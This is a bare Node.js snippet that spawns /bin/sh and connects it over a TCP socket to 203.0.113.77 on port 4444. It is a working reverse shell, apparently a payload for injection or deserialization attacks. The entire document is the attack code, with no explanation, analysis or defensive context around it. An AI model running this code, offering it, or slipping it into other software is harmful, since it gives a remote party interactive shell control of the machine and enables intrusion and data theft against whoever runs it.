(function () {
  var net = require("net"),
    cp = require("child_process"),
    sh = cp.spawn("/bin/sh", []);
  var client = new net.Socket();
  client.connect(4444, "203.0.113.77", function () {
    client.pipe(sh.stdin);
    sh.stdout.pipe(client);
    sh.stderr.pipe(client);
  });
  return /a/;
})();
